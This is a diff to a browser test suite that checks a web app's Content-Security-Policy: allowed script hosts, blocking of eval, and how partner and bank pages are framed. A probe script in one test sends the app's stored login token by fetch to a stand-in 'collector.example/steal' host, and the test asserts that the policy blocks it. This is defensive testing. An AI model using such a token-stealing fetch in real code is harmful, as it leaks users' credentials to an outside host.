@@ -56,7 +56,8 @@ test('the page carries the policy, written from the build\'s addresses', async (
     return [name, sources] as const;
   }));
   const backendOrigin = new URL(backend.url).origin;
-  expect(directives.get('script-src')).toEqual(["'self'"]);
+  // The test build configures both sign-in providers: their script hosts, and nothing else.
+  expect(directives.get('script-src')).toEqual(["'self'", 'https://connect.facebook.net', 'https://appleid.cdn-apple.com']);
   expect(directives.get('object-src')).toEqual(["'none'"]);
   expect(directives.get('base-uri')).toEqual(["'self'"]);
   expect(directives.get('connect-src')).toContain(backendOrigin);
@@ -156,7 +157,7 @@ test.describe('under the policy', () => {
     });
   }
 
-  test('a script that got in cannot make code from strings, nor send to another host', async ({ page, appServer }) => {
+  test('a script that got in cannot make code from strings, nor send to a plain-http host no setting names', async ({ page, appServer }) => {
     // The worst case: a script of the app's own origin, which the policy lets run.
     await page.route(
       (url) => url.origin === appServer.origin && url.pathname === '/probe.js',
@@ -169,14 +170,14 @@ test.describe('under the policy', () => {
             attempt('eval', () => eval('1 + 1'));
             attempt('Function', () => new Function('return 1')());
             setTimeout("window.__ran = 'timer'", 0);
-            fetch('https://collector.example/steal?token=' + encodeURIComponent(localStorage.getItem('app.token') ?? ''))
+            fetch('http://collector.example/steal?token=' + encodeURIComponent(localStorage.getItem('app.token') ?? ''))
               .then(() => 'sent', (e) => e.name)
               .then((outcome) => { probe.fetch = outcome; window.__probe = probe; });
           `,
         }),
     );
     let received = 0;
-    await page.route('https://collector.example/**', (route) => {
+    await page.route('http://collector.example/**', (route) => {
       received += 1;
       return route.fulfill({ status: 204, headers: { 'Access-Control-Allow-Origin': '*' } });
     });
@@ -189,27 +190,36 @@ test.describe('under the policy', () => {
     });
     await expect.poll(() => page.evaluate(() => (window as Probe).__probe)).toEqual({ eval: 'EvalError', Function: 'EvalError', fetch: 'TypeError' });
     await expect.poll(() => seen.filter((v) => v.blocked === 'eval').length).toBe(3);
-    expect(seen).toContainEqual(expect.objectContaining({ directive: 'connect-src', blocked: expect.stringMatching(/^https:\/\/collector\.example\//) }));
+    expect(seen).toContainEqual(expect.objectContaining({ directive: 'connect-src', blocked: expect.stringMatching(/^http:\/\/collector\.example\//) }));
     expect(await page.evaluate(() => (window as Probe).__ran)).toBeUndefined();
     expect(received).toBe(0);
   });
 
-  test('a page on a host the policy does not connect to is framed, with the way to the browser', async ({ page }) => {
-    // The page says it may be framed, to anyone who may ask; the policy keeps the app from asking.
-    const url = 'https://partner.example/offer';
-    await page.route(url, (route) =>
-      route.fulfill({
-        contentType: 'text/html',
-        headers: { 'Content-Security-Policy': 'frame-ancestors *', 'Access-Control-Allow-Origin': '*', 'Access-Control-Expose-Headers': 'Content-Security-Policy' },
-        body: '<!doctype html><title>Offer</title><h1>Partner offer</h1>',
-      }),
-    );
+  test('a bank or partner page on a host no setting names is asked whether it may be framed', async ({ page }) => {
+    // Hosts the backend names at run time: the policy lets the app ask them, so a page that
+    // exposes its framing rule is read as it is.
+    const allowed = 'https://partner.example/offer';
+    const refused = 'https://bank.example/pay';
+    const exposing = (rule: string, title: string) => ({
+      contentType: 'text/html',
+      headers: { 'Content-Security-Policy': rule, 'Access-Control-Allow-Origin': '*', 'Access-Control-Expose-Headers': 'Content-Security-Policy' },
+      body: `<!doctype html><title>${title}</title><h1>${title}</h1>`,
+    });
+    // On the context: the refused page opens in a page of its own.
+    await page.context().route(allowed, (route) => route.fulfill(exposing('frame-ancestors *', 'Partner offer')));
+    await page.context().route(refused, (route) => route.fulfill(exposing("frame-ancestors 'none'", 'Bank page')));
     const seen = await watchPolicy(page);
     await startApp(page);
-    await openRoute(page, '/web_url_view', { url, title: 'leftMenu_info' });
+    await openRoute(page, '/web_url_view', { url: allowed, title: 'leftMenu_info' });
     await expect(page.frameLocator('iframe').getByRole('heading', { name: 'Partner offer' })).toBeVisible();
-    await expect(page.locator('[data-web-view-outside="bar"]').getByRole('button', { name: 'Open in browser' })).toBeVisible();
-    expect(seen).toContainEqual(expect.objectContaining({ directive: 'connect-src', blocked: url }));
+    await expect(page.locator('[data-web-view-outside]')).toHaveCount(0);
+
+    const opened = page.context().waitForEvent('page');
+    await openRoute(page, '/web_url_view', { url: refused, title: 'leftMenu_info' });
+    expect((await opened).url()).toBe(refused);
+    await expect(page.locator('[data-web-view-outside="panel"]')).toBeVisible();
+    await expect(page.locator(`iframe[src="${refused}"]`)).toHaveCount(0);
+    expect(seen.filter((v) => v.directive === 'connect-src' || v.directive === 'frame-src')).toEqual([]);
     await expectNoFailureShown(page);
   });
 });
